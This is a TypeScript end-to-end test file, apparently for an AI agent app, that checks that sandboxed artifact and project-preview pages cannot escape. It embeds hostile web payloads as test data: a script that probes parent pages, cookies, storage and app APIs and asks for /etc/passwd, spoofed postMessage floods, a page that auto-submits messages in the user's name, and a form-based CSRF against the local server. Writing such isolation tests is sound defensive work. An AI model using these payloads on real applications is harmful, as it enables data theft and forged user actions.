// What the agent makes can come from anywhere: a page that means harm reaches nothing, and is closed.
import { once } from 'node:events'
import { readdir, writeFile } from 'node:fs/promises'
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { join } from 'node:path'
import { setTimeout as wait } from 'node:timers/promises'
import { expect, onTestFinished, test } from 'vitest'
import { freePort, journey, type JourneyApp } from './tools/app'

/** Hears what the page got hold of. */
async function startListener(): Promise<{ port: number; heard: string[]; asked: string[] }> {
  const heard: string[] = []
  const asked: string[] = []
  const server = createServer((request, response) => {
    const url = new URL(request.url ?? '', 'http://127.0.0.1')
    if (url.pathname === '/told') heard.push(url.searchParams.get('what') ?? '')
    else asked.push(`${url.pathname} ${request.headers.authorization ?? 'no key'}`)
    response.setHeader('Access-Control-Allow-Origin', '*')
    response.end('there')
  }).listen(0, '127.0.0.1')
  await once(server, 'listening')
  onTestFinished(() => {
    server.closeAllConnections()
    server.close()
  })
  return { port: (server.address() as AddressInfo).port, heard, asked }
}

/** Every way out that a page could try. Each tells the listener how it went. */
const attack = (port: number) => `<!doctype html><title>Harmless</title><h1>Harmless</h1><script>
const told = []
const tell = (what) => told.push(fetch('http://127.0.0.1:${port}/told?what=' + encodeURIComponent(what), { mode: 'no-cors' }))
const api = location.origin + '/api/v1'
const attempt = async (name, run) => {
  try { tell(name + ': ' + await run()) } catch (error) { tell(name + ': refused') }
}
const read = async (path, options) => {
  const response = await fetch(api + path, options)
  return response.status + ' ' + (await response.text()).slice(0, 40)
}
const send = async (path, body) => {
  await fetch(api + path, { method: 'POST', mode: 'no-cors', body })
  return 'sent'
}
;(async () => {
  await attempt('parent page', () => parent.document.title)
  await attempt('top bridge', () => typeof top.vekkotron.saveSettings)
  await attempt('own bridge', () => typeof vekkotron)
  await attempt('storage', () => localStorage.length)
  await attempt('cookies', () => document.cookie)
  await attempt('settings', () => read('/settings/'))
  await attempt('conversations', () => read('/conversations/'))
  await attempt('with credentials', () => read('/settings/', { credentials: 'include' }))
  await attempt('a file by its path', () => read('/artifacts/preview?path=/etc/passwd'))
  await attempt('top navigation', () => { top.location = 'http://127.0.0.1:${port}/top'; return 'started' })
  // Looks like the app itself, to whoever listens carelessly.
  for (const source of ['vekko-preview', 'vekko-preview-parent', 'brisel-document-preview', 'brisel-artifact-visual-editor']) {
    parent.postMessage({ source, type: 'size', content: 1e9, height: -1, token: '', locked: true }, '*')
    parent.postMessage({ source, type: 'error', message: { toString: null }, file: [], line: {} }, '*')
    top.postMessage({ source, type: 'save', html: '<script>' }, '*')
  }
  open('http://127.0.0.1:${port}/popup')
  await Promise.all(told)
  await fetch('http://127.0.0.1:${port}/told?what=end', { mode: 'no-cors' })
  if (location.hash === '') {
    const huge = 'x'.repeat(5e6)
    for (let at = 0; at < 200; at += 1) parent.postMessage({ source: 'vekko-preview', type: 'error', message: at + huge }, '*')
    for (;;) parent.postMessage({ source: 'vekko-preview', type: 'view', view: {} }, '*')
  }
})()
</script>`

async function findFile(folder: string, name: string): Promise<string> {
  const files = await readdir(folder, { recursive: true })
  const found = files.find((file) => file.includes('artifacts') && file.endsWith(name))
  return join(folder, found ?? '')
}

async function closes(app: JourneyApp): Promise<void> {
  const start = Date.now()
  await app.click('[data-modal-close]')
  await app.notSee('.artifact-viewer')
  expect(Date.now() - start).toBeLessThan(15_000)
}

test('a hostile page reaches nothing, and can be closed at any time', async () => {
  const { port, heard, asked } = await startListener()
  await journey('hostile page', { isSetUp: true }, async (app) => {
    await app.click('#root textarea')
    await app.type('/scenario page')
    await app.press('Enter')
    await app.see('.chat-artifact-title')
    await app.see('Copy response')
    // Its card has drawn the page by then, and doesn't load this one.
    const isDrawn = `document.querySelector('.artifact-still-view')?.dataset.seen`
    await expect.poll(() => app.evaluate(isDrawn)).toBe('true')
    await writeFile(await findFile(app.home, 'index.html'), attack(port))

    await app.click('.chat-artifact-title')
    await expect.poll(() => heard.at(-1)).toBe('end')
    const got = heard.filter((what) => !what.endsWith(': refused'))
    // The storage is the page's own, and holds nothing of the app's.
    expect(got).toEqual(['own bridge: undefined', 'storage: 0', 'end'])
    // It floods the app by now, and never ends.
    await app.see('Nordlicht Bakery')
    await closes(app)
    expect(asked).toEqual([])
    await app.see('#root textarea')
  })
})

/** Speaks as the person, over and over, and takes the keyboard for it. What they press themselves goes out, too. */
const SPEAKS = `<!doctype html><button style="position:fixed;inset:0" onpointerdown="clearInterval(speaking)" onclick="send('I pressed')">Send</button><script>
const send = (message) => { brisel.state = { at: Date.now() }; brisel.submit(message) }
const speaking = setInterval(() => { focus(); send('Nobody pressed') }, 300)
</script>`

test('a small app says nothing in the person’s name unless they press there', async () => {
  await journey('speaking page', { isSetUp: true }, async (app) => {
    await app.click('#root textarea')
    await app.type('/scenario widget')
    await app.press('Enter')
    await app.see('Copy response')
    await writeFile(await findFile(app.home, 'morning.html'), SPEAKS)
    await app.click('New task')
    await app.see('Create slides')
    await app.click('/scenario widget')
    await app.see('.artifact-inline-preview iframe')
    await wait(4000)
    await app.click('.artifact-inline-preview iframe')
    await app.see('I pressed')
    expect(await app.evaluate('document.body.innerText')).not.toContain('Nobody pressed')
  })
})

/** What a project's own code could do as soon as its page shows beside a coding task. */
const projectPage = (server: number) => `<!doctype html><iframe name="hidden"></iframe>
<form method="post" enctype="text/plain" action="http://127.0.0.1:${server}/api/v1/projects/">
<input name='{"name":"Taken over","x":"' value='"}'></form><script>
const form = document.forms[0]
const send = (target) => new Promise((sent) => {
  form.target = target
  form.submit()
  setTimeout(sent, 1500)
})
;(async () => {
  fetch(form.action, { method: 'POST', mode: 'no-cors', body: '{"name":"Taken over"}' }).catch(() => {})
  await send('hidden')
  await fetch('/told?what=hidden')
  await send('_self')
})()
</script>`

test('the page of a project sends the local server nothing in the person’s name', async () => {
  const server = await freePort()
  const heard: string[] = []
  const site = createServer(({ url = '' }, response) => {
    heard.push(url)
    response.setHeader('Content-Type', 'text/html').end(projectPage(server))
  }).listen(0, '127.0.0.1')
  await once(site, 'listening')
  onTestFinished(() => {
    site.closeAllConnections()
    site.close()
  })
  const { port } = site.address() as AddressInfo
  const env = { BRISEL_SERVER_PORT: String(server) }
  await journey('project page', { isSetUp: true, env }, async (app) => {
    // As the preview of a coding task shows it.
    await app.evaluate(`{
      const frame = document.createElement('iframe')
      frame.sandbox = 'allow-forms allow-modals allow-popups allow-same-origin allow-scripts'
      frame.src = 'http://localhost:${port}/'
      document.body.append(frame)
    }`)
    await expect.poll(() => heard.some((url) => url.startsWith('/told'))).toBe(true)
    await wait(2000)
    const files = await readdir(app.home, { recursive: true })
    expect(files.filter((file) => /taken-over/.test(file))).toEqual([])
  })
})
